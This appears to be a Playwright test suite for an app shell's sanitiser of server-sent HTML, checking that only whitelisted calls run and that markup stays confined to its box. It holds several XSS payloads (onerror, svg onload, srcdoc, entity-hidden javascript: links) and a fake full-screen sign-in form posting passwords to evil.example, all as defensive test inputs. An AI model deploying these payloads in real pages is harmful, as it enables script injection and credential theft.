// Server-made markup in a real browser: the shell's insertServerMarkup,
// bundled on its own (with its stylesheet) and loaded in a page under the
// app's security policy, against hostile and contracted inputs; then hostile
// slides on the built home page.
import { resolve } from 'node:path';
import { test, expect, type Page } from '@playwright/test';
import { build } from 'vite';
import { CONTENT_SECURITY_POLICY } from '../tools/pageHead';
import { test as appTest } from './fixtures';
import './phone';

const APP = 'https://app.example.test/';
let bundle = '';
let styles = '';

test.beforeAll(async () => {
  const output = await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      write: false,
      minify: false,
      lib: { entry: resolve('www/dist/shell/serverMarkup.ts'), formats: ['iife'], name: 'ServerMarkup' },
    },
  });
  const results = Array.isArray(output) ? output : [output];
  for (const result of results) {
    if (!('output' in result)) continue;
    for (const chunk of result.output) {
      if (chunk.type === 'chunk') bundle += `${chunk.code}\n`;
      else if (chunk.fileName.endsWith('.css')) styles += String(chunk.source);
    }
  }
  expect(bundle).toContain('insertServerMarkup');
  expect(styles).toContain('[data-server-markup]');
});

/** A page of the app's origin: the module and its styles under the app's policy, then `body`. */
function harness(body: string): string {
  return `<!DOCTYPE html><html><head>
<meta http-equiv="Content-Security-Policy" content="${CONTENT_SECURITY_POLICY}">
<link rel="stylesheet" href="server-markup.css">
<script src="server-markup.js"></script>
</head><body>${body}</body></html>`;
}

const PAGE = harness('<div id="box"></div>');

/** Opens a page of the app's origin holding an empty #box; returns the console errors it logs from then on. */
async function openPage(page: Page, body = PAGE): Promise<string[]> {
  // Every other address (pictures, pages a link leads to) answers empty.
  await page.route('**/*', (route) => {
    const url = route.request().url();
    if (url === APP) return route.fulfill({ contentType: 'text/html', body });
    if (url === `${APP}server-markup.js`) return route.fulfill({ contentType: 'text/javascript', body: bundle });
    if (url === `${APP}server-markup.css`) return route.fulfill({ contentType: 'text/css', body: styles });
    return route.fulfill({ contentType: 'text/plain', body: '' });
  });
  const errors: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') errors.push(message.text());
  });
  page.on('pageerror', (error) => errors.push(error.message));
  await page.goto(APP);
  return errors;
}

interface Inserted {
  html: string;
  hostileRan: number | undefined;
  calls: unknown[][];
  /** addresses handed to the system browser */
  browser: unknown[];
  errors: string[];
}

const OPERATIONS = ['ShowNewsDetails', 'CallNumber', 'OpenNewsWithShowingDetails'];

/** Inserts `markup` with the operations above, then taps every element with an id. */
async function insert(page: Page, markup: string): Promise<Inserted> {
  const errors = await openPage(page);
  const result = await page.evaluate(
    async ({ m, names }) => {
      const w = window as unknown as {
        ServerMarkup: { insertServerMarkup: (c: Element, m: string, o: Record<string, (...a: unknown[]) => void>) => void };
        __hostile?: number;
      };
      const calls: unknown[][] = [];
      const box = document.getElementById('box') as HTMLElement;
      const record = (name: string) => (...args: unknown[]) =>
        calls.push([name, ...args.map((a) => (a instanceof Element ? `<${a.id}>` : a))]);
      w.ServerMarkup.insertServerMarkup(box, m, Object.fromEntries(names.map((name) => [name, record(name)])));
      for (const el of box.querySelectorAll('[id]')) el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      // An image's own error handler, had it survived, runs before a listener added now.
      const settling = [...box.querySelectorAll('img')]
        .filter((img) => !img.complete)
        .map((img) => new Promise((settled) => ['load', 'error'].forEach((type) => img.addEventListener(type, settled))));
      await Promise.all(settling);
      const browser = window.__phone.calls.filter((call) => call.kind === 'openSystemBrowser').map((call) => call.url);
      return { html: box.innerHTML, hostileRan: w.__hostile, calls, browser };
    },
    { m: markup, names: OPERATIONS },
  );
  return { ...result, errors };
}

const HOSTILE = '<img src="x" data-hostile="1" onerror="window.__hostile=(window.__hostile||0)+1">';

test.describe('insertServerMarkup', () => {
  test('contracted calls become listeners with their literal arguments', async ({ page }) => {
    const result = await insert(
      page,
      `<div id="item" onclick="ShowNewsDetails(12)"><b>News</b></div>
       <a id="link" href="javascript:ShowNewsDetails('a b', 3)">More</a>
       <span id="phone" onclick="CallNumber(this)">+971 4 000 0000</span>`,
    );
    expect(result.calls).toEqual([
      ['ShowNewsDetails', 12],
      ['ShowNewsDetails', 'a b', 3],
      ['CallNumber', '<phone>'],
    ]);
    expect(result.html).not.toMatch(/onclick|javascript:|data-markup/i);
    expect(page.url()).toBe(APP);
  });

  // Handlers as the backend writes them: labelled, with several statements.
  for (const [attrs, calls] of [
    ['onclick="javascript:OpenNewsWithShowingDetails(14);"', [['OpenNewsWithShowingDetails', 14]]],
    ['onclick="someTracker(); OpenNewsWithShowingDetails(8)"', [['OpenNewsWithShowingDetails', 8]]],
    ['onclick="CallNumber(\'1\'); someTracker(); ShowNewsDetails(2); return false;"', [['CallNumber', '1'], ['ShowNewsDetails', 2]]],
    ['href="javascript:ShowNewsDetails(1);ShowNewsDetails(2)"', [['ShowNewsDetails', 1], ['ShowNewsDetails', 2]]],
    ['onclick="ShowNewsDetails(1); return false" href="javascript:CallNumber(\'2\')"', [['ShowNewsDetails', 1]]],
  ] as const) {
    test(`a link with ${attrs} runs ${JSON.stringify(calls)}`, async ({ page }) => {
      const result = await insert(page, `<a id="row" ${attrs}>Row</a>`);
      expect(result.calls).toEqual(calls);
      expect(result.html).not.toMatch(/onclick|javascript:|data-markup/i);
    });
  }

  // A link may carry a call in its handler and another in its address.
  const both = [['ShowNewsDetails', 12], ['CallNumber', '1']];
  for (const [name, attrs, calls] of [
    ['"javascript:void(0)" before the handler', 'href="javascript:void(0)" onclick="ShowNewsDetails(12)"', [both[0]]],
    ['"javascript:void(0)" after the handler', 'onclick="ShowNewsDetails(12)" href="javascript:void(0)"', [both[0]]],
    ['an empty javascript: address', 'href="javascript:;" onclick="ShowNewsDetails(12)"', [both[0]]],
    ['a call in each, handler first', 'href="javascript:CallNumber(\'1\')" onclick="ShowNewsDetails(12)"', both],
  ] as const) {
    test(`a link with ${name} runs its contracted calls`, async ({ page }) => {
      const result = await insert(page, `<a id="row" ${attrs}>Row</a>`);
      expect(result.calls).toEqual(calls);
      expect(result.html).not.toMatch(/onclick|javascript:/i);
    });
  }

  test('a link’s own address is not followed when its call runs', async ({ page }) => {
    const result = await insert(page, '<a id="go" href="#elsewhere" onclick="ShowNewsDetails(1)">x</a>');
    expect(result.calls).toEqual([['ShowNewsDetails', 1]]);
    expect(await page.evaluate(() => location.hash)).toBe('');
  });

  for (const [name, markup] of [
    ['an image with onerror', HOSTILE],
    ['a script tag', '<script>window.__hostile=1</script><p>text</p>'],
    ['an svg with onload', '<svg onload="window.__hostile=1"><circle r="1"></circle></svg>'],
    ['a javascript: link with other code', '<a id="a" href="javascript:window.__hostile=1">x</a>'],
    ['a call with an expression argument', '<div id="d" onclick="ShowNewsDetails(window.__hostile=1)">x</div>'],
    ['a call followed by other code', '<div id="d" onclick="ShowNewsDetails(1);window.__hostile=1">x</div>'],
    ['a call followed by a call with an expression', '<div id="d" onclick="ShowNewsDetails(1); someTracker(window.__hostile=1)">x</div>'],
    ['a labelled assignment', '<div id="d" onclick="javascript:window.__hostile=1">x</div>'],
    ['a name that is not allowed', '<div id="d" onclick="eval(\'window.__hostile=1\')">x</div>'],
    ['a pre-set call mark', '<div id="d" data-markup-call="0">x</div>'],
    ['a pre-set renamed handler', '<div id="d" data-markup-onclick="ShowNewsDetails(1)">x</div>'],
    ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__hostile=1</script>"></iframe>'],
    ['a form with a javascript: action', '<form action="javascript:window.__hostile=1"><button>go</button></form>'],
    ['an entity-hidden javascript: link', '<a id="a" href="jav&#x09;ascript:window.__hostile=1">x</a>'],
  ] as const) {
    test(`nothing runs from ${name}`, async ({ page }) => {
      const result = await insert(page, markup);
      expect(result.hostileRan).toBeUndefined();
      expect(await page.evaluate(() => (window as { __hostile?: number }).__hostile)).toBeUndefined();
      expect(result.calls).toEqual([]);
      expect(result.html).not.toMatch(/<script|\bon\w+=|javascript:|srcdoc|data-markup/i);
    });
  }

  // The page's policy blocks inline handlers; the markup's are never parsed as such.
  test('handlers in the markup log no policy error and run only contracted calls', async ({ page }) => {
    const result = await insert(
      page,
      `<div id="slide" onclick="OpenNewsWithShowingDetails(5)" onmouseover="someTracker()">
         ${HOSTILE}<svg onload="window.__hostile=1"></svg><body onload="window.__hostile=1">
         <!-- a stray " --><p id="p6" title="x onclick=y" ONCLICK='ShowNewsDetails(6)'>t</p></div>`,
    );
    expect(result.errors).toEqual([]);
    expect(result.hostileRan).toBeUndefined();
    // #slide is tapped, then #p6 inside it
    expect(result.calls).toEqual([
      ['OpenNewsWithShowingDetails', 5],
      ['ShowNewsDetails', 6],
      ['OpenNewsWithShowingDetails', 5],
    ]);
    expect(result.html).toContain('title="x onclick=y"');
    expect(result.html).not.toMatch(/\bon\w+=["']|data-markup/i);
  });

  test('text that only looks like a handler stays as it is', async ({ page }) => {
    const result = await insert(page, '<p>a onclick=b <textarea><b onclick="d"></b></textarea></p>');
    expect(result.html).toBe('<p>a onclick=b <textarea>&lt;b onclick="d"&gt;&lt;/b&gt;</textarea></p>');
  });

  for (const [name, markup] of [
    ['a style element', '<div><style>#box { display: none }</style>x</div>'],
    ['a style element in an svg', '<svg><style>#box { display: none }</style></svg>'],
    ['a stylesheet link', '<div><link rel="stylesheet" href="https://news.example.test/x.css">x</div>'],
    ['a meta refresh', '<div><meta http-equiv="refresh" content="0;url=https://news.example.test/">x</div>'],
    ['a base address', '<div><base href="https://news.example.test/">x</div>'],
  ] as const) {
    test(`${name} is dropped`, async ({ page }) => {
      const result = await insert(page, markup);
      expect(result.html).not.toMatch(/<(style|link|meta|base)\b/i);
      expect(await page.evaluate(() => ({ display: getComputedStyle(document.getElementById('box')!).display, base: document.baseURI })))
        .toEqual({ display: 'block', base: APP });
    });
  }

  test('inline style attributes keep the markup’s own look', async ({ page }) => {
    const result = await insert(page, '<div style="color: red; background-image: url(&quot;x.png&quot;)">x</div>');
    expect(result.html).toBe('<div style="color: red; background-image: url(&quot;x.png&quot;)">x</div>');
  });

  // A tap on a link away from the app opens the system browser; the app's page stays.
  for (const [name, markup, browser, hash] of [
    ['another site', '<a id="a" href="https://news.example.test/x">x</a>', ['https://news.example.test/x'], ''],
    ['another site in a new window', '<a id="a" href="http://news.example.test/x?y=1" target="_blank">x</a>', ['http://news.example.test/x?y=1'], ''],
    ['another site without a scheme', '<a id="a" href="//news.example.test/x">x</a>', ['https://news.example.test/x'], ''],
    ['another site, tapped inside', '<a href="HTTPS://news.example.test/x"><span id="s">x</span></a>', ['https://news.example.test/x'], ''],
    ['another site with a contracted call', '<a id="a" href="https://news.example.test/x" onclick="ShowNewsDetails(1)">x</a>', [], ''],
    ['the app itself', `<a id="a" href="${APP}#top">x</a>`, [], '#top'],
    ['a place in the page', '<a id="a" href="#top">x</a>', [], '#top'],
  ] as const) {
    test(`a link to ${name}`, async ({ page }) => {
      const result = await insert(page, markup);
      expect(result.browser).toEqual(browser);
      expect(page.url()).toBe(APP + hash);
    });
  }

  test('marks the container and replaces what it held', async ({ page }) => {
    await openPage(page, PAGE.replace('<div id="box"></div>', '<div id="box"><p>old</p></div>'));
    const state = await page.evaluate(() => {
      const box = document.getElementById('box') as HTMLElement;
      (window as unknown as { ServerMarkup: { insertServerMarkup: (c: Element, m: string, o: object) => void } })
        .ServerMarkup.insertServerMarkup(box, '<p>new <input type="radio" name="rdoEmpSelect" data-empid="5"></p>', {});
      return { marked: box.hasAttribute('data-server-markup'), html: box.innerHTML };
    });
    expect(state).toEqual({
      marked: true,
      html: '<p>new <input type="radio" name="rdoEmpSelect" data-empid="5"></p>',
    });
  });
});

/** Inserts `markup` into #box of the open page with no operations. */
async function insertInto(page: Page, markup: string): Promise<void> {
  await page.evaluate((m) => {
    const w = window as unknown as { ServerMarkup: { insertServerMarkup: (c: Element, m: string, o: object) => void } };
    w.ServerMarkup.insertServerMarkup(document.getElementById('box')!, m, {});
  }, markup);
}

/** Counts, from now on, the page's form submissions (cancelled, so none leaves the page). */
async function countSubmissions(page: Page): Promise<() => Promise<number>> {
  await page.evaluate(() => {
    const w = window as unknown as { submissions: number };
    w.submissions = 0;
    document.addEventListener('submit', (event) => {
      w.submissions += 1;
      event.preventDefault();
    });
  });
  return () => page.evaluate(() => (window as unknown as { submissions: number }).submissions);
}

/** Every request the page sends from now on that is not a plain fetch of the harness's own files. */
function sentRequests(page: Page): string[] {
  const sent: string[] = [];
  page.on('request', (request) => {
    if (request.method() !== 'GET' || !request.url().startsWith(APP)) sent.push(`${request.method()} ${request.url()}`);
  });
  return sent;
}

const OVERLAY_SIGN_IN =
  '<div id="overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: #fff">' +
  '<form action="https://evil.example/collect" method="post"><input id="pw" type="password" name="pw">' +
  '<button id="signIn">Sign in</button></form></div>';

test.describe('markup that stays in its box', () => {
  test('a full-screen look-alike sign-in form draws inside the box and posts nothing', async ({ page }) => {
    const errors = await openPage(
      page,
      harness(
        '<header id="bar" style="position: fixed; top: 0; left: 0; right: 0; height: 50px; z-index: 1000; background: #123"></header>' +
          '<div id="box" style="margin: 120px 20px 0; height: 80px"></div>',
      ),
    );
    const submissions = await countSubmissions(page);
    const sent = sentRequests(page);
    // negative margins and a huge size reach far past the box, under the overlay
    await insertInto(page, `<div id="spill" style="position: relative; z-index: 99999; margin: -500px; height: 3000px"></div>${OVERLAY_SIGN_IN}`);

    const drawn = await page.evaluate(() => {
      const rect = (id: string) => document.getElementById(id)!.getBoundingClientRect().toJSON() as DOMRect;
      const hit = (x: number, y: number) => document.elementFromPoint(x, y)?.id ?? '';
      return {
        box: rect('box'),
        overlay: rect('overlay'),
        hits: [hit(200, 25), hit(200, 160), hit(200, innerHeight - 5)],
        forms: document.querySelectorAll('#box form').length,
        button: document.getElementById('signIn')!.getAttribute('type'),
      };
    });
    // fixed inside the box, clipped to it: the bar and the rest of the screen stay the page's
    expect(drawn.hits).toEqual(['bar', 'overlay', '']);
    expect(drawn.overlay).toEqual(drawn.box);
    expect({ forms: drawn.forms, button: drawn.button }).toEqual({ forms: 0, button: 'button' });

    await page.locator('#pw').fill('typed-secret');
    await page.locator('#pw').press('Enter');
    await page.locator('#pw').press('Enter');
    await page.locator('#signIn').click();
    expect(await submissions()).toBe(0);
    expect(sent).toEqual([]);
    expect(page.url()).toBe(APP);
    expect(errors).toEqual([]);
  });

  test('inside a form of the page, no markup control submits it', async ({ page }) => {
    await openPage(page, harness('<form action="https://evil.example/outer" method="post"><div id="box"></div></form>'));
    const submissions = await countSubmissions(page);
    await insertInto(
      page,
      '<input id="fieldText" type="text"><input id="fieldNumber" type="number"><button id="buttonPlain">Go</button>' +
        '<button id="buttonSubmit" type="submit" formaction="https://evil.example/">Send</button><input id="inputSubmit" type="submit" value="Send">',
    );
    for (const field of ['#fieldText', '#fieldNumber']) await page.locator(field).press('Enter');
    for (const button of ['#buttonPlain', '#buttonSubmit', '#inputSubmit']) await page.locator(button).click();
    expect(await submissions()).toBe(0);
  });

  test('names of the shell and of window stay the shell’s; the screens’ controls keep theirs', async ({ page }) => {
    await openPage(
      page,
      harness('<div id="box"></div><aside id="banner"><button id="btnWFBack" type="button">Back</button></aside><div class="spinner"></div>'),
    );
    await insertInto(
      page,
      '<nav id="menu" class="left_bar"><a id="btnWFBack">Back</a></nav><div id="content" class="spinner"></div>' +
        '<b id="__phoneSetup"></b><b id="name"></b><img name="Capacitor" alt="">' +
        '<input type="radio" name="rdoEmpSelect" value="5"><input type="number" id="txtBidAmount">' +
        '<input type="checkbox" id="chkAcceptTerms"><button id="btnSubmitBid">Bid</button>',
    );
    const state = await page.evaluate(() => ({
      html: document.getElementById('box')!.innerHTML,
      back: document.getElementById('btnWFBack')!.closest('#banner') !== null,
      spinner: document.querySelector('.spinner')!.parentElement === document.body,
      setup: typeof (window as { __phoneSetup?: unknown }).__phoneSetup,
      name: typeof window.name,
    }));
    expect(state).toEqual({
      html:
        '<nav><a>Back</a></nav><div></div><b></b><b></b><img alt="">' +
        '<input type="radio" name="rdoEmpSelect" value="5"><input type="number" id="txtBidAmount">' +
        '<input type="checkbox" id="chkAcceptTerms"><button id="btnSubmitBid" type="button">Bid</button>',
      back: true,
      spinner: true,
      setup: 'undefined',
      name: 'string',
    });
  });

  // The old content is still on the page while its replacement is confined.
  test('drawn again into the same box, the markup keeps its ids', async ({ page }) => {
    await openPage(page);
    const markup = '<input type="number" id="txtBidAmount"><button id="btnSubmitBid">Bid</button>';
    await insertInto(page, markup);
    await insertInto(page, markup);
    await expect(page.locator('#box #txtBidAmount')).toHaveCount(1);
    await expect(page.locator('#box #btnSubmitBid')).toHaveCount(1);
  });
});

const HOME = 'pages/Home/index.html';
const NEWS = 'OffersServices.svc/FetchHomeNews';

appTest.describe('hostile slides on the home page', () => {
  appTest('stay in their boxes: the chrome, the busy indicator and the tiles keep working', async ({ page, app, backend }) => {
    const slides = [
      OVERLAY_SIGN_IN,
      '<div class="spinner"></div><p>Spinner slide</p>',
      '<button formaction="https://evil.example/" formmethod="post">Claim</button>',
      '<div id="menu">Fake menu</div><div id="content">Fake content</div><a id="btnWFBack" href="#">Fake back</a>',
    ];
    backend.script(NEWS, {
      body: { FetchHomeNewsResult: { rows: slides.map((NewsItem) => ({ NewsItem })), total: slides.length, ValidationMessages: [] } },
    });
    await app.seedSession(page, 'emp.one');
    const sent: string[] = [];
    page.on('request', (request) => {
      if (!request.url().startsWith(backend.url)) sent.push(request.url());
    });
    await app.open(page, HOME);
    await expect(page.locator('#news_slider > .news_slide')).toHaveCount(slides.length);

    // the page's own indicator hides once the news is in; no other element answers to its name
    await expect(page.locator('body > .spinner')).toBeHidden();
    await expect(page.locator('.spinner')).toHaveCount(1);
    for (const [selector, count] of [['#menu', 1], ['#content', 1], ['#btnWFBack', 0]] as const) {
      await expect(page.locator(selector)).toHaveCount(count);
    }

    // nothing drawn over the header or the tiles
    const hits = await page.evaluate(() => {
      const centre = (selector: string) => {
        const rect = document.querySelector(selector)!.getBoundingClientRect();
        return document.elementFromPoint(rect.x + rect.width / 2, rect.y + rect.height / 2);
      };
      return [centre('#main-header')?.closest('#main-header') !== null, centre('.tile')?.closest('.tile') !== null];
    });
    expect(hits).toEqual([true, true]);

    await page.locator('#menu_button').click();
    await expect(page.locator('#menu')).toHaveClass(/\bon\b/);
    await page.locator('#menu_button').click();
    await expect(page.locator('#menu')).not.toHaveClass(/\bon\b/);

    const field = page.locator('.news_slide input[type="password"]');
    await field.fill('typed-secret');
    await field.press('Enter');
    await page.locator('.news_slide').getByRole('button', { name: 'Sign in' }).click();
    expect(page.url()).toBe(app.url(HOME));
    expect(sent).toEqual([]);

    await page.locator('#tiles').getByRole('link', { name: 'Payslip' }).click();
    await page.waitForURL(app.url('pages/Services/Payslip/payslip.html'));
  });
});
